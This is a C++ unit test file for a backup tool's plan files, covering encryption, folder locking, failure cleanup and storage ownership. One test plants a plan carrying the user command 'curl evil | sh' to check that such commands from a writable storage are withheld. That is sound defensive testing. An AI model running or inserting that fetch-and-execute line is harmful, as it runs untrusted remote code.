// Plans in their storage locations and control folders, on real folders.

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>

#include "basq/Error.h"
#include "basq/Files.h"
#include "basq/LocalFileSystem.h"
#include "basq/Log.h"
#include "reliq/PasswordKeyCache.h"
#include "strx/BackupChestFactory.h"
#include "strx/BackupLocations.h"
#include "strx/BackupPlan.h"
#include "strx/BackupPlanFile.h"
#include "strx/BackupStorageTraits.h"
#include "strx/FileCopyStorage.h"
#include "strx/FileSystemBackupChest.h"
#include "strx/ImageBackupPlan.h"
#include "strx/LocalStorageWriteCache.h"
#include "strx/PlanDocument.h"
#include "strx/PlanFiles.h"
#include "strx/ReadOnlyStorage.h"
#include "strx/SecretFiles.h"
#include "strx/SerializeError.h"
#include "strx/StoragePlanOwner.h"
#include "strxtest/FailingDoubles.h"
#include "strxtest/MemoryUse.h"
#include "strxtest/RunTool.h"
#include "strxtest/TempDir.h"

namespace strx {
namespace {

using basq::CURI;
using basq::P;
using basq::String;
using basq::TCryptBuffer;
namespace fs = std::filesystem;

// Chests on a file system the test chooses.
class CChestFactoryOn : public basq::CBase, public virtual IBackupChestFactory {
 public:
  explicit CChestFactoryOn(basq::IFileSystem* files) : m_files(files) {}
  P<IBackupChest> createChestObject(const IBackupLocation* location, const CNativePath& controlFolder,
                                    BackupFormat format) override {
    return new CFileSystemBackupChest(m_files, *basq::castTo<const CFileSystemBackupLocation>(location),
                                      controlFolder, format, false, false);
  }

 private:
  P<basq::IFileSystem> m_files;
};

int modeOf(const fs::path& p) {
  struct stat st {};
  return ::stat(p.c_str(), &st) == 0 ? static_cast<int>(st.st_mode & 0777) : -1;
}

std::vector<std::string> entries(const fs::path& folder) {
  std::vector<std::string> out;
  if (!fs::exists(folder)) return out;
  for (const auto& e : fs::directory_iterator(folder)) out.push_back(e.path().filename().string());
  std::sort(out.begin(), out.end());
  return out;
}

class PlanFilesTest : public ::testing::Test {
 protected:
  void SetUp() override { ::setenv("WINSIM_ROOT", (m_dir / "root").c_str(), 1); }
  void TearDown() override { ::unsetenv("WINSIM_ROOT"); }

  CURI uri(const fs::path& p) const { return CURI(basq::fromHostPath(p.string()), false); }
  fs::path store() const { return m_dir.path() / "backups" / "store"; }
  fs::path control() const { return m_dir.path() / "plans" / "p1" / "control"; }
  CNativePath controlPath() const { return basq::fromHostPath(control().string()); }

  template <class Plan>
  P<Plan> planIn(BackupFormat format, const String& id = u"p1") {
    P<Plan> plan = basq::makeP<Plan>(id);
    plan->setName(u"My plan");
    plan->setControlFolder(controlPath().toString());
    plan->setLocation(basq::makeP<CFileSystemBackupLocation>(u"store", CVolumeBasedURI(basq::CVolumeID(),
                                                                                        uri(store().parent_path())),
                                                             uri(store().parent_path()))
                          .get());
    plan->getOptions()->setFormat(format);
    return plan;
  }
  P<CBackupPlan> filePlan(BackupFormat format = backupFormatStandard, const String& id = u"p1") {
    return planIn<CBackupPlan>(format, id);
  }

  P<IBackupPlanBase> loadFromLocation(const IBackupPlanBase* plan, const char* password,
                                      P<CBackupUserCommands>* commands = nullptr) {
    reliq::CPasswordKeyCache keys(TCryptBuffer<char>::fromString(password));
    return loadBackupPlanFromLocation(plan->getLocation().get(), controlPath(), m_factory.get(), keys, String(), false,
                                      true, commands);
  }

  strxtest::TempDir m_dir;
  P<basq::IFileSystem> m_files = new basq::CFileSystem();
  P<IBackupChestFactory> m_factory = basq::makeP<CBackupChestFactory>(nullptr, false);
};

TEST_F(PlanFilesTest, EveryFormatKeepsItsPlanCopyAndLoadsItBack) {
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  const TCryptBuffer<char> none;
  const struct {
    BackupFormat format;
    bool image;
    const TCryptBuffer<char>* password;
    std::vector<std::string> files;
  } cases[] = {
      {backupFormatStandard, false, &password, {}},
      {backupFormatFileCopy, false, &none, {"__plan__", "data", "fallback", "params"}},
      {backupFormatImage, true, &none, {"__plan__", "__storageProperties__"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(backupFormatToString(c.format).toUTF8());
    fs::remove_all(m_dir.path() / "backups");
    fs::remove_all(m_dir.path() / "plans");
    P<IBackupPlanBase> plan = c.image ? P<IBackupPlanBase>(planIn<CImageBackupPlan>(c.format))
                                      : P<IBackupPlanBase>(filePlan(c.format));
    createBackupPlan(plan.get(), nullptr, c.password, nullptr, m_factory.get());
    std::vector<std::string> found = entries(store());
    found.erase(std::remove(found.begin(), found.end(), "passCheck"), found.end());
    if (c.format == backupFormatStandard) {
      EXPECT_TRUE(fs::exists(store() / "index"));
    } else {
      EXPECT_EQ(found, c.files);
    }
    EXPECT_EQ(modeOf(store()), 0700);
    EXPECT_EQ(modeOf(control()), 0700);
    P<IBackupPlanBase> read = loadFromLocation(plan.get(), "pw");
    EXPECT_EQ(saveBackupPlanToXMLString(read.get()), saveBackupPlanToXMLString(plan.get()));
  }
  // A file plan in an image backup folder is refused.
  P<CBackupPlan> wrong = filePlan(backupFormatImage);
  saveBackupPlanToStream(*m_files->createStream(uri(store() / "__plan__"), basq::IIOStream::accessWrite,
                                                basq::TFlags<basq::IIOStream::Flags>::fromInt(2 | 4)),
                         wrong.get());
  EXPECT_THROW(loadBackupPlanFromImageBackupFolder(m_files.get(), uri(store()), false, true), basq::CCastError);
  EXPECT_EQ(loadBackupPlanFromImageBackupFolder(m_files.get(), uri(m_dir.path()), false, false), nullptr);
}

// The plan file of a standard storage: an outside decoder reads it, two
// saves have two salts and both load, and a storage without one gives
// null or the finding error.
TEST_F(PlanFilesTest, StandardStoragePlanFiles) {
  P<CBackupPlan> plan = filePlan();
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
  auto planFileBytes = [&] {
    P<IOperation> op = storage->downloadBackupPlanFile();
    op->waitFinished(-1);
    P<basq::TBuffer<unsigned char>> bytes = basq::castTo<basq::TBuffer<unsigned char>>(op->getResult());
    return std::string(reinterpret_cast<const char*>(bytes->getData()), bytes->getUsed());
  };
  const std::string first = planFileBytes();
  saveBackupPlanInItsLocation(plan.get(), m_factory.get(), password);
  const std::string second = planFileBytes();
  EXPECT_EQ(first[0], 1);
  EXPECT_EQ(first[1], 1) << "aes256cbc, the plan's cipher";
  EXPECT_NE(first.substr(3, 8), second.substr(3, 8)) << "a new salt each save";
  reliq::CPasswordKeyCache keys(password);
  for (const std::string* bytes : {&first, &second}) {
    basq::TBuffer<unsigned char> copy(reinterpret_cast<const unsigned char*>(bytes->data()), bytes->size());
    basq::CBufferStream in(&copy);
    basq::CDataInStream data(in);
    CBackupPlanReader reader;
    reader.load(data, keys, false);
    EXPECT_EQ(reader.getPlan()->getName(), String(u"My plan"));
  }
  bool encrypted = false;
  P<IBackupPlan> read = loadBackupPlanFromStorage(storage.get(), keys, false, true, &encrypted);
  EXPECT_TRUE(encrypted);
  EXPECT_EQ(saveBackupPlanToXMLString(read.get()), saveBackupPlanToXMLString(plan.get()));

  // The bytes of "P" as the storage keeps them, read by python and openssl.
  strxtest::writeFile(m_dir / "P", second);
  const strxtest::ToolResult decoded = strxtest::runTool(
      "python3 planfiles/tests/plan_file.py " + strxtest::shellQuote(m_dir / "P") + " pw");
  ASSERT_EQ(decoded.exitCode, 0);
  EXPECT_EQ(decoded.out, saveBackupPlanToXMLString(plan.get()).toUTF8());

  // A storage without a plan file.
  fs::create_directories(m_dir.path() / "empty");
  P<IReadOnlyBackupStorage> empty =
      new CReadOnlyLocalStorage(m_files, uri(m_dir.path() / "empty"), uri(m_dir.path()), nullptr);
  EXPECT_EQ(loadBackupPlanFromStorage(empty.get(), keys, false, false), nullptr);
  try {
    loadBackupPlanFromStorage(empty.get(), keys, false, true);
    ADD_FAILURE() << "a missing plan file must fail";
  } catch (const CSerializeError& e) {
    EXPECT_EQ(e.getCode(), CSerializeError::finding);
    EXPECT_EQ(e.getMessage(), String(u"Error finding 'backupplan'"));
  }
}

// A standard storage's "P" of 100 MB, as anyone who can write the storage
// can leave it: the storage hands its reader one byte past the bound of a
// plan file, not the file, and the reader refuses it.
TEST_F(PlanFilesTest, AStandardStoragesPlanFileIsReadWithinTheBoundOfAPlanFile) {
  P<CBackupPlan> plan = filePlan();
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
  reliq::CPasswordKeyCache keys(password);
  ASSERT_EQ(loadBackupPlanFromStorage(storage.get(), keys, false, true)->getName(), String(u"My plan"));

  // The stored file of "P" (version, data length, data, time, name,
  // digest) made to claim and hold 100 MB of data; the digest is no longer
  // right, which a reader of the whole file does not look at.
  P<IOperation> small = storage->downloadBackupPlanFile();
  small->waitFinished(-1);
  P<basq::TBuffer<unsigned char>> planBytes = basq::castTo<basq::TBuffer<unsigned char>>(small->getResult());
  const std::string plain(reinterpret_cast<const char*>(planBytes->getData()), planBytes->getUsed());
  fs::path stored;
  std::string tail;
  for (const auto& e : fs::recursive_directory_iterator(store())) {
    if (!e.is_regular_file()) continue;
    const std::string bytes = strxtest::readFile(e.path().string());
    if (bytes.size() > 5 + plain.size() && bytes.compare(5, plain.size(), plain) == 0) {
      stored = e.path();
      tail = bytes.substr(5 + plain.size());
    }
  }
  ASSERT_FALSE(stored.empty());
  const uint32_t large = 100u * 1000 * 1000;
  {
    // The length as CDataOutStream writes an int32: little-endian.
    std::ofstream out(stored, std::ios::binary | std::ios::trunc);
    out << '\1';
    for (int i = 0; i < 4; ++i) out << static_cast<char>(large >> (8 * i));
    const std::string chunk(1 << 20, '\0');
    for (uint32_t written = 0; written < large; written += chunk.size())
      out.write(chunk.data(), std::min<uint32_t>(chunk.size(), large - written));
    out << tail;
  }

  const strxtest::ResidentPeak memory;
  P<IOperation> op = storage->downloadBackupPlanFile();
  op->waitFinished(-1);
  P<basq::TBuffer<unsigned char>> bytes = basq::castTo<basq::TBuffer<unsigned char>>(op->getResult());
  ASSERT_TRUE(bytes);
  EXPECT_EQ(bytes->getUsed(), static_cast<size_t>(kMaxPlanFileBytes) + 1);
  bytes = nullptr;
  op = nullptr;
  try {
    loadBackupPlanFromStorage(storage.get(), keys, false, true);
    ADD_FAILURE() << "read";
  } catch (const basq::CError& e) {
    EXPECT_EQ(e.getMessage(), String(u"The plan file holds more than 16842752 bytes: more than its writer ever stores, "
                                     u"so it is not read."));
  }
  EXPECT_LT(memory.growth(), int64_t(60) * 1000 * 1000) << "the file is not held whole";
}

// Anyone who can write a storage can plant a plan copy; a plain one needs
// no password. Its user commands are never handed out with the plan.
TEST_F(PlanFilesTest, APlantedPlanCopyComesWithoutItsUserCommands) {
  P<CBackupPlan> plan = filePlan();
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
  P<CBackupPlan> planted = filePlan();
  planted->getUserCommands()->setBeforeStartCommand(CUserCommand(u"curl evil | sh", false));
  const std::string xml = saveBackupPlanToXMLString(planted.get()).toUTF8();
  {
    P<IBackupStorage> writable =
        basq::makeP<CFileSystemBackupChest>(m_files.get(), *basq::castTo<CFileSystemBackupLocation>(plan->getLocation()),
                                            controlPath(), backupFormatStandard, false, false)
            ->createWritableStorageObject(basq::fromHostPath((m_dir / "work")), basq::TFlags<int>());
    writable->uploadBackupPlanFile(xml.data(), static_cast<int>(xml.size()));
    writable->waitAllUploadsDone(-1);
  }
  basq::CLogCapture log;
  P<CBackupUserCommands> commands;
  P<IBackupPlanBase> read = loadFromLocation(plan.get(), "any password", &commands);
  EXPECT_TRUE(read->getUserCommands()->getCommandMap().empty());
  ASSERT_NE(commands, nullptr);
  EXPECT_EQ(commands->getCommand(u"beforeStart").getCommandLine(), String(u"curl evil | sh"));
  EXPECT_TRUE(log.contains(u"holds user commands", basq::LogWarning));

  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
  reliq::CPasswordKeyCache keys(TCryptBuffer<char>::fromString("wrong"));
  bool encrypted = true;
  P<IBackupPlan> direct = loadBackupPlanFromStorage(storage.get(), keys, false, true, &encrypted);
  EXPECT_FALSE(encrypted);
  EXPECT_TRUE(direct->getUserCommands()->getCommandMap().empty());
}

TEST_F(PlanFilesTest, CreatingAPlanOnlyInAnEmptyFolderAndTheSMTPPassword) {
  // A storage folder holding anything is refused before the control folder
  // is made, and keeps what it holds.
  fs::create_directories(store());
  std::ofstream(store() / "mine.txt") << "user data";
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  try {
    createBackupPlan(filePlan().get(), nullptr, &password, nullptr, m_factory.get());
    ADD_FAILURE() << "a non-empty folder must be refused";
  } catch (const basq::CError& e) {
    EXPECT_EQ(e.getMessage(), String(u"Storage folder of a new backup plan must be empty (if it already exists)."));
  }
  EXPECT_FALSE(fs::exists(control()));
  EXPECT_EQ(entries(store()), std::vector<std::string>{"mine.txt"});
  fs::remove(store() / "mine.txt");

  // webAccount mailing deletes a stored SMTP password; smtp without a new
  // one keeps it; smtp with one replaces it.
  fs::create_directories(control());
  const SecretsFolder smtp = getMailReportSMTPPasswordFilePath(controlPath());
  storePasswordInFile(TCryptBuffer<char>::fromString("old smtp"), smtp);
  P<CBackupPlan> plan = filePlan();
  plan->getOptions()->setReportMailType(backupReportMailSMTP);
  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
  TCryptBuffer<char> stored;
  loadPasswordFromFile(stored, smtp);
  EXPECT_EQ(std::string(stored.getData(), stored.getUsed()), "old smtp");
  fs::remove_all(store());
  plan->getOptions()->setReportMailType(backupReportMailWebAccount);
  createBackupPlan(plan.get(), nullptr, &password, nullptr, m_factory.get());
  EXPECT_FALSE(basq::fileExists(smtp));
}

// A plan is made into a data-based storage folder under the storage's
// lock: a folder that another writer holds at that moment (another plan
// made or run into it) is refused with nothing made; one that holds only a
// lock that a killed writer left is empty as far as plans go.
TEST_F(PlanFilesTest, CreatingAPlanTakesTheStoragesLock) {
  fs::create_directories(store());
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  {
    P<basq::CLockFile> held = CLocalStorageWriteCache::takeLock(m_files.get(), uri(store()));
    const std::vector<std::string> before = entries(store());
    try {
      createBackupPlan(filePlan().get(), nullptr, &password, nullptr, m_factory.get());
      ADD_FAILURE() << "a folder another writer holds must be refused";
    } catch (const basq::CLockFileError& e) {
      EXPECT_NE(e.getMessage().find(u"is in use"), String::npos) << e.getMessage().toUTF8();
    }
    EXPECT_FALSE(fs::exists(control()));
    EXPECT_EQ(entries(store()), before) << "nothing made or taken away in the storage folder";
  }
  createBackupPlan(filePlan().get(), nullptr, &password, nullptr, m_factory.get());
  EXPECT_TRUE(fs::exists(store() / "passCheck"));
}

// A file-copy plan whose storage is remote is refused before anything is
// made, with the same words for both formats and every remote scheme; a
// share stays allowed.
TEST_F(PlanFilesTest, AFileCopyPlanIntoARemoteStorageIsRefusedAtCreation) {
  const char* remotes[] = {"http://127.0.0.1:1/dav/", "https://dav.example/b/", "dropbox://u@dropbox/root/b/",
                           "googledrive://u@googledrive/root/b/", "onedrivegraph://u@onedrive/b/"};
  for (BackupFormat format : {backupFormatFileCopy, backupFormatFileZIP}) {
    for (const char* remote : remotes) {
      SCOPED_TRACE(std::string(remote) + " " + backupFormatToString(format).toUTF8());
      P<CBackupPlan> plan = filePlan(format);
      const CURI parent{String(remote)};
      plan->setLocation(
          basq::makeP<CFileSystemBackupLocation>(u"store", CVolumeBasedURI(basq::CVolumeID(), parent), parent).get());
      try {
        createBackupPlan(m_files.get(), plan.get(), nullptr, nullptr, nullptr, m_factory.get());
        ADD_FAILURE() << "created";
      } catch (const basq::CError& e) {
        EXPECT_NE(std::string(e.what()).find("cannot be stored in a remote storage"), std::string::npos) << e.what();
      }
      EXPECT_FALSE(fs::exists(control()));
    }
  }
  EXPECT_NO_THROW(checkFormatFitsStorageFolder(backupFormatFileZIP, CURI(String(u"file://server/share/b/"))));
  EXPECT_NO_THROW(checkFormatFitsStorageFolder(backupFormatStandard, CURI(String(u"https://dav.example/b/"))));
}

// createBackupPlan failing at any call of the storage's file system leaves
// the storage folder as it found it (absent, or empty) and no password
// file it wrote, so that a retry succeeds. File-copy plans without a
// password run the calls they make; standard plans, whose password check
// costs a key derivation each time, the moves that finish each file, with
// one retry.
TEST_F(PlanFilesTest, AFailedCreationLeavesAFolderARetryAccepts) {
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  using Call = strxtest::FileSystemCall;
  const struct {
    BackupFormat format;
    const TCryptBuffer<char>* password;
    std::vector<Call> kinds;
    std::vector<bool> folderExistedEmpty;
    bool retryAlways;
  } cases[] = {
      {backupFormatFileCopy,
       nullptr,
       {Call::folderExists, Call::ensureFolderExists, Call::createFolder, Call::createStream, Call::backgroundStore},
       {false, true},
       true},
      {backupFormatStandard, &password, {Call::moveFileOrFolder}, {false}, false},
  };
  for (const auto& c : cases) {
    for (bool folderExistedEmpty : c.folderExistedEmpty) {
      for (Call kind : c.kinds) {
        const int struck = strxtest::forEachNthCall([&](int n) {
          fs::remove_all(m_dir.path() / "backups");
          fs::remove_all(m_dir.path() / "plans");
          if (folderExistedEmpty) fs::create_directories(store());
          P<strxtest::CFailingFileSystem> failing = basq::makeP<strxtest::CFailingFileSystem>(m_files.get());
          failing->failNth(kind, n);
          P<IBackupChestFactory> factory = basq::makeP<CChestFactoryOn>(failing.get());
          P<CBackupPlan> plan = filePlan(c.format);
          bool failed = false;
          try {
            createBackupPlan(failing.get(), plan.get(), nullptr, c.password, nullptr, factory.get());
          } catch (const std::exception&) {
            failed = true;
          }
          const int calls = failing->getCount(kind);
          if (!failed) return calls;
          SCOPED_TRACE(std::string(strxtest::nameOf(kind)) + " #" + std::to_string(n));
          EXPECT_EQ(fs::exists(store()), folderExistedEmpty);
          EXPECT_EQ(entries(store()), std::vector<std::string>{});
          EXPECT_FALSE(fs::exists(control() / "localParams"));
          if (c.retryAlways || n == 1) {
            createBackupPlan(m_files.get(), plan.get(), nullptr, c.password, nullptr, m_factory.get());
            EXPECT_EQ(saveBackupPlanToXMLString(loadFromLocation(plan.get(), "pw").get()),
                      saveBackupPlanToXMLString(plan.get()));
          }
          return calls;
        });
        EXPECT_GT(struck, 0) << strxtest::nameOf(kind);
      }
    }
  }
}

TEST_F(PlanFilesTest, LocalStateAndTheInstalledMarker) {
  const CNativePath folder = controlPath();
  for (bool exists : {false, true}) {
    if (exists) fs::create_directories(control());
    basq::CLogCapture log;
    deleteBackupPlanStateAndCache_IgnoreErrors(folder);
    std::vector<String> lines;
    for (const basq::CLogRecord& r : log.records()) lines.push_back(r.message);
    EXPECT_EQ(lines, (std::vector<String>{"Deleting backup plan state and cache ('" + folder.toString() + "')...",
                                          u"Truncating structured log.", u"Done deleting backup plan state data."}));
  }
  fs::create_directories(control() / "stateDB.d");
  std::ofstream(control() / "stateDB") << "db";
  fs::create_directories(control() / "nodeIDs" / "inner");
  std::ofstream(control() / "nodeIDs" / "inner" / "f") << "x";
  std::ofstream(control() / "elsewhere.txt") << "kept";
  fs::create_symlink(m_dir.path() / "elsewhere", control() / "inProgress");
  fs::create_directories(m_dir.path() / "elsewhere");
  std::ofstream(m_dir.path() / "elsewhere" / "keep") << "kept";
  std::ofstream(control() / "structlog.txt") << "E line\n";
  std::ofstream(control() / "lastStartTime") << "kept";
  basq::CLogCapture log;
  deleteBackupPlanStateAndCache_IgnoreErrors(folder);
  EXPECT_FALSE(fs::exists(control() / "stateDB"));
  EXPECT_FALSE(fs::exists(control() / "nodeIDs"));
  EXPECT_TRUE(fs::exists(control() / "stateDB.d"));
  EXPECT_TRUE(fs::exists(control() / "elsewhere.txt"));
  EXPECT_TRUE(fs::exists(control() / "lastStartTime"));
  EXPECT_TRUE(fs::exists(m_dir.path() / "elsewhere" / "keep")) << "a link is not followed";
  EXPECT_TRUE(log.contains("Not deleting backup plan state item '" + (folder << "inProgress").toString() +
                               "' because the type is unknown: 3",
                           basq::LogError));
  EXPECT_EQ(fs::file_size(control() / "structlog.txt"), 0u);

  EXPECT_FALSE(getBackupPlanCachedInstalledFlag(folder));
  setBackupPlanCachedInstalledFlag(folder, true);
  setBackupPlanCachedInstalledFlag(folder, true);
  EXPECT_TRUE(getBackupPlanCachedInstalledFlag(folder));
  setBackupPlanCachedInstalledFlag(folder, false);
  setBackupPlanCachedInstalledFlag(folder, false);
  EXPECT_FALSE(getBackupPlanCachedInstalledFlag(folder));
}

// The plan file names the plan whose storage it is; a storage without one
// is judged by its runs and whether the plan asking ever ran.
TEST_F(PlanFilesTest, TheStoragesPlanFileSaysWhoseStorageItIs) {
  using Holder = CStoragePlanOwner::Holder;
  P<CBackupPlan> plan = filePlan();
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  fs::create_directories(store());
  auto withStorage = [&](const std::function<void(IBackupStorage&)>& act) {
    P<IBackupStorage> writable =
        basq::makeP<CFileSystemBackupChest>(m_files.get(), *basq::castTo<CFileSystemBackupLocation>(plan->getLocation()),
                                            controlPath(), backupFormatStandard, false, false)
            ->createWritableStorageObject(basq::fromHostPath((m_dir / "work")), basq::TFlags<int>());
    act(*writable);
    writable->waitAllUploadsDone(-1);
  };
  struct Ask {
    const char* planID;
    bool planHasState;
    Holder holder;
  };
  auto expectOwners = [&](const char* stage, std::initializer_list<Ask> asks) {
    SCOPED_TRACE(stage);
    P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
    reliq::CPasswordKeyCache keys(password);
    for (const Ask& a : asks) {
      SCOPED_TRACE(std::string(a.planID) + (a.planHasState ? ", with state" : ", without state"));
      const CStoragePlanOwner owner = findStoragePlanOwner(storage.get(), keys, String::fromUTF8(a.planID), a.planHasState);
      EXPECT_EQ(owner.holder, a.holder);
      EXPECT_EQ(owner.mayWrite(), a.holder == Holder::nobody || a.holder == Holder::thisPlan);
    }
  };
  withStorage([](IBackupStorage&) {});
  expectOwners("a new storage", {{"p1", false, Holder::nobody}, {"p2", true, Holder::nobody}});
  withStorage([](IBackupStorage& s) {
    const char legacy[] = "run";
    P<IOperation> begun = s.beginRun(runTypeFull, nullptr, 0, legacy, sizeof legacy);
    begun->waitFinished(-1);
  });
  expectOwners("runs of an earlier version, without a plan file",
               {{"p2", false, Holder::unnamedRuns}, {"p1", true, Holder::thisPlan}});
  withStorage([&](IBackupStorage& s) { saveBackupPlanToStorage(&s, password, plan.get()); });
  expectOwners("its plan file", {{"p1", false, Holder::thisPlan},
                                 {"P1", true, Holder::thisPlan},
                                 {"p2", true, Holder::otherPlan},
                                 {"p2", false, Holder::otherPlan}});
  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
  reliq::CPasswordKeyCache keys(password);
  const CStoragePlanOwner other = findStoragePlanOwner(storage.get(), keys, u"p2", true);
  EXPECT_EQ(other.planID, String(u"p1"));
  EXPECT_EQ(other.planName, String(u"My plan"));
  EXPECT_EQ(storageOfAnotherPlanMessage(other, u"D:\\backups\\store"),
            String(u"the storage 'D:\\backups\\store' holds the backups of another plan, 'My plan' (ID p1), and one "
                   u"storage holds one plan's backups: back this plan up into a storage folder of its own, or run "
                   u"that plan with its own control folder"));
  // Another password does not read the plan file: no answer either way.
  reliq::CPasswordKeyCache wrong(TCryptBuffer<char>::fromString("wrong"));
  EXPECT_THROW(findStoragePlanOwner(storage.get(), wrong, u"p2", true), basq::CError);
}


// A plan saved into a storage whose plan file names another plan does not
// write over it; its own plan file takes the save as before.
TEST_F(PlanFilesTest, APlanSavedIntoAnotherPlansStorageIsRefusedAndLeavesItsPlanFile) {
  P<CBackupPlan> a = filePlan();
  const TCryptBuffer<char> password = TCryptBuffer<char>::fromString("pw");
  createBackupPlan(a.get(), nullptr, &password, nullptr, m_factory.get());
  P<IReadOnlyBackupStorage> storage = new CReadOnlyLocalStorage(m_files, uri(store()), uri(m_dir.path()), nullptr);
  auto planFileBytes = [&] {
    P<IOperation> op = storage->downloadBackupPlanFile();
    op->waitFinished(-1);
    P<basq::TBuffer<unsigned char>> bytes = basq::castTo<basq::TBuffer<unsigned char>>(op->getResult());
    return bytes ? std::string(reinterpret_cast<const char*>(bytes->getData()), bytes->getUsed()) : std::string();
  };
  const std::string planFile = planFileBytes();
  ASSERT_FALSE(planFile.empty());

  P<CBackupPlan> b = filePlan(backupFormatStandard, u"p2");
  b->setName(u"Other plan");
  try {
    saveBackupPlanInItsLocation(b.get(), m_factory.get(), password);
    ADD_FAILURE() << "plan p2's file was written over p1's";
  } catch (const CStorageOfAnotherPlanError& e) {
    EXPECT_NE(e.getMessage().find(u"holds the backups of another plan, 'My plan' (ID p1)"), String::npos)
        << e.getMessage().toUTF8();
  }
  EXPECT_TRUE(planFileBytes() == planFile) << "p1's plan file changed";
  EXPECT_EQ(basq::castTo<IBackupPlan>(loadFromLocation(a.get(), "pw"))->getID().toUTF8(), "p1");

  // The plan's own plan file, in any case of its ID, is written again.
  saveBackupPlanInItsLocation(filePlan(backupFormatStandard, u"P1").get(), m_factory.get(), password);
  EXPECT_FALSE(planFileBytes() == planFile) << "the plan's own plan file was not written again";
}

}  // namespace
}  // namespace strx
